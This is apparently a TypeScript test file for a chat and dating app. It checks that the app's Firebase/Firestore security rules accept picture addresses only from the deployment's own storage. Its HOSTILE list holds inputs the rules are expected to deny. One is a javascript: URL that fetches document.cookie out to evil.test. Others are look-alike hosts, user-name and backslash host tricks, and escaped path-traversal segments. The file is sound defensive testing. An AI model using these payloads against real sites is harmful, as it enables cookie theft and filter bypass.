/**
 * The picture-address cases of the shared rule table. Each backend spells its
 * own storage differently (the embedded server's file route on its public
 * address, Firebase Storage's download address of the project's bucket), so
 * the cases write `«host»`, `«path»` and `«elsewhere»` and each runner turns
 * them into its own addresses with `casesFor`; the hostile ones are the same
 * text on both.
 */
import {
  allow,
  batch,
  type CaseData,
  CaseSpecial,
  type CaseValue,
  deny,
  like,
  matchCopies,
  RULE_CASES,
  type RuleCase,
  SEED,
  serverTime,
  set,
  signUp,
  update,
  user,
} from './rule_cases';

/** How one backend writes the addresses of its own storage. */
export interface PictureSpelling {
  /** The storage's host. */
  host: string;
  /** The path a download address takes on it, up to the object's escaped name. */
  path: string;
  /** Where the same kind of address of someone else's storage starts (another bucket, another server). */
  elsewhere: string;
}

/** The public address of the embedded servers the table runs on. */
export const CASE_PUBLIC_URL = 'https://pictures.mirelo.test';

/** The bucket firestore.rules is filled in with for the table. */
export const CASE_BUCKET = 'demo-mirelo.appspot.com';

export const EMBEDDED_PICTURES: PictureSpelling = {
  host: new URL(CASE_PUBLIC_URL).host,
  path: '/files/o/',
  elsewhere: 'https://mirelo.evil.test/files/o/',
};

export const FIREBASE_PICTURES: PictureSpelling = {
  host: 'firebasestorage.googleapis.com',
  path: `/v0/b/${CASE_BUCKET}/o/`,
  elsewhere: 'https://firebasestorage.googleapis.com/v0/b/evil-bucket/o/',
};

const OBJECT = 'uploads%2Fusers%2Fprofiles%2Falice%2Falice1767225600000?alt=media&token=5e1f2a7c';
const CHAT_OBJECT = 'uploads%2Fmessages%2Falice%2Falice1767225600001?alt=media&token=9b0d44e1';

/** An address of the deployment's own storage. */
const own = (object = OBJECT): string => `https://«host»«path»${object}`;

/** Where pia's pictures were stored from before only own addresses were taken. */
const OLD_PHOTO = 'https://old-photos.example/pia.jpg';

/**
 * pia and quinn are matched; pia's profile was stored before the rules took
 * only the deployment's own addresses, with a photo and a gallery from
 * elsewhere.
 */
export const PICTURE_SEED: { path: string; data: CaseData }[] = [
  user('pia', {
    user_fullname: 'Pia Lund',
    user_photo_link: OLD_PHOTO,
    user_gallery: { image_0: 'https://old-photos.example/pia-0.jpg' },
  }),
  user('quinn', { user_fullname: 'Quinn Rey' }),
  like('pia', 'quinn'),
  like('quinn', 'pia'),
  ...matchCopies('pia', 'quinn'),
];

/** Addresses no write may leave in a picture field, on either backend. */
const HOSTILE: [string, CaseValue][] = [
  ['another host', 'https://tracker.example/me.jpg'],
  ['a look-alike host that ends elsewhere', `https://«host».evil.test«path»${OBJECT}`],
  ['the own host as user name before another host', `https://«host»@evil.test«path»${OBJECT}`],
  ['a user name before the own host', `https://evil.test@«host»«path»${OBJECT}`],
  ["the same kind of address of someone else's storage", `«elsewhere»${OBJECT}`],
  ['http instead of https', `http://«host»«path»${OBJECT}`],
  ['a script address', 'javascript:fetch("https://evil.test/?"+document.cookie)'],
  [
    'a data address',
    'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk',
  ],
  ['a protocol-relative address', '//evil.test/me.jpg'],
  ['a relative address', `«path»${OBJECT}`],
  ['an escaped dot that continues the host', `https://«host»%2Eevil.test«path»${OBJECT}`],
  ['an escaped scheme and host', 'https%3A%2F%2Fevil.test%2Fme.jpg'],
  ['escaped dot segments out of the storage path', `https://«host»«path»%2e%2e/%2e%2e/evil.jpg`],
  ['a backslash that browsers read as a slash', `https://evil.test\\@«host»«path»${OBJECT}`],
  ['a line break inside the host', `https://«host»\n.evil.test«path»${OBJECT}`],
  ['an over-long address', own(`${'a'.repeat(2100)}?alt=media&token=5e1f2a7c`)],
  ['a number', 42],
  ['an address inside a map', { url: own() }],
  ['an address inside a list', [own()]],
];

const message = (picture: CaseValue): CaseData => ({
  user_id: 'alice',
  message_type: 'image',
  message_text: '',
  message_img_link: picture,
  timestamp: serverTime,
});

const summary = (from: string, photo: CaseValue): CaseData => ({
  user_id: from,
  user_photo_link: photo,
  user_fullname: from,
  message_type: 'image',
  last_message: '',
  message_read: false,
  timestamp: serverTime,
});

const hostileCases: RuleCase[] = HOSTILE.flatMap(([what, address]) => [
  deny(`profile photo: ${what}`, 'alice', update('Users/alice', { user_photo_link: address })),
  deny(
    `gallery slot: ${what}`,
    'alice',
    update('Users/alice', { 'user_gallery.image_1': address }),
  ),
  deny(`chat picture: ${what}`, 'alice', set('Messages/bob/alice/p1', message(address))),
  deny(
    `summary photo: ${what}`,
    'alice',
    set('Connections/bob/Conversations/alice', summary('alice', address)),
  ),
]);

const PICTURE_CASES: RuleCase[] = [
  ...hostileCases,
  allow(
    'a profile photo of the own storage',
    'alice',
    update('Users/alice', { user_photo_link: own() }),
  ),
  allow('clearing the profile photo', 'alice', update('Users/alice', { user_photo_link: '' })),
  allow(
    'a gallery slot of the own storage',
    'alice',
    update('Users/alice', { 'user_gallery.image_8': own() }),
  ),
  allow(
    'a whole gallery of the own storage, a slot emptied',
    'alice',
    update('Users/alice', { user_gallery: { image_0: own(), image_1: null } }),
  ),
  deny(
    'a gallery key beyond the nine slots',
    'alice',
    update('Users/alice', { 'user_gallery.image_9': own() }),
  ),
  deny('a gallery that is no map', 'alice', update('Users/alice', { user_gallery: own() })),
  deny(
    'a whole gallery with one slot from elsewhere',
    'alice',
    update('Users/alice', {
      user_gallery: { image_0: own(), image_1: 'https://tracker.example/g.jpg' },
    }),
  ),
  allow(
    'sign-up with a photo and gallery of the own storage',
    'erin',
    signUp('erin', { user_photo_link: own(), user_gallery: { image_0: own() } }),
  ),
  deny(
    'sign-up with a photo from elsewhere',
    'erin',
    signUp('erin', { user_photo_link: 'https://tracker.example/erin.jpg' }),
  ),
  deny(
    'sign-up with a gallery picture from elsewhere',
    'erin',
    signUp('erin', {
      user_photo_link: own(),
      user_gallery: { image_0: own(), image_3: 'https://tracker.example/erin.jpg' },
    }),
  ),
  allow(
    'a chat picture of the own storage, both copies and summaries in one batch',
    'alice',
    batch(
      set('Messages/alice/bob/p1', message(own(CHAT_OBJECT))),
      set('Messages/bob/alice/p1', message(own(CHAT_OBJECT))),
      set('Connections/alice/Conversations/bob', summary('bob', '')),
      set('Connections/bob/Conversations/alice', summary('alice', own())),
    ),
  ),
  deny(
    'a chat batch whose copy for the receiver points elsewhere stores neither copy',
    'alice',
    batch(
      set('Messages/alice/bob/p1', message(own(CHAT_OBJECT))),
      set('Messages/bob/alice/p1', message('https://tracker.example/pixel.gif')),
    ),
  ),
  deny(
    "the owner's own summary with a photo from elsewhere",
    'alice',
    set('Connections/alice/Conversations/bob', summary('bob', 'https://tracker.example/b.jpg')),
  ),
  // Stored before: the profile keeps working, but nothing new from elsewhere is added.
  allow(
    'a profile stored with a photo from elsewhere takes other changes',
    'pia',
    update('Users/pia', { user_bio: 'Back again' }),
  ),
  allow(
    'a profile stored with a photo from elsewhere sends it back unchanged',
    'pia',
    update('Users/pia', { user_photo_link: OLD_PHOTO, user_bio: 'Same photo' }),
  ),
  deny(
    'a profile stored with a photo from elsewhere takes no other one',
    'pia',
    update('Users/pia', { user_photo_link: 'https://old-photos.example/pia-2.jpg' }),
  ),
  allow(
    'a profile stored with a photo from elsewhere takes an own one',
    'pia',
    update('Users/pia', { user_photo_link: own() }),
  ),
  allow(
    'a gallery stored with a slot from elsewhere takes an own picture beside it',
    'pia',
    update('Users/pia', { 'user_gallery.image_1': own() }),
  ),
  allow(
    "a match's summary carries the sender's stored photo from elsewhere",
    'pia',
    set('Connections/quinn/Conversations/pia', summary('pia', OLD_PHOTO)),
  ),
  deny(
    'a summary carries no stored photo of a third person',
    'alice',
    set('Connections/bob/Conversations/alice', summary('alice', OLD_PHOTO)),
  ),
];

function spellValue(value: CaseValue, spelling: PictureSpelling): CaseValue {
  if (typeof value === 'string')
    return value
      .replaceAll('«host»', spelling.host)
      .replaceAll('«path»', spelling.path)
      .replaceAll('«elsewhere»', spelling.elsewhere);
  if (Array.isArray(value)) return value.map((v) => spellValue(v, spelling));
  if (value !== null && typeof value === 'object' && !(value instanceof CaseSpecial))
    return spellData(value, spelling);
  return value;
}

function spellData(data: CaseData, spelling: PictureSpelling): CaseData {
  return Object.fromEntries(Object.entries(data).map(([k, v]) => [k, spellValue(v, spelling)]));
}

function spellCase(c: RuleCase, spelling: PictureSpelling): RuleCase {
  const spellOp = <T extends RuleCase['op']>(op: T): T => {
    if (op.kind === 'batch') return { ...op, writes: op.writes.map((w) => spellOp(w)) } as T;
    if (op.kind === 'set' || op.kind === 'update')
      return { ...op, data: spellData(op.data, spelling) } as T;
    return op;
  };
  return { ...c, op: spellOp(c.op) };
}

/** The whole table and its seeded world, with picture addresses as one backend writes them. */
export function casesFor(spelling: PictureSpelling): {
  seed: { path: string; data: CaseData }[];
  cases: RuleCase[];
} {
  return {
    seed: [...SEED, ...PICTURE_SEED].map(({ path, data }) => ({
      path,
      data: spellData(data, spelling),
    })),
    cases: [...RULE_CASES, ...PICTURE_CASES].map((c) => spellCase(c, spelling)),
  };
}
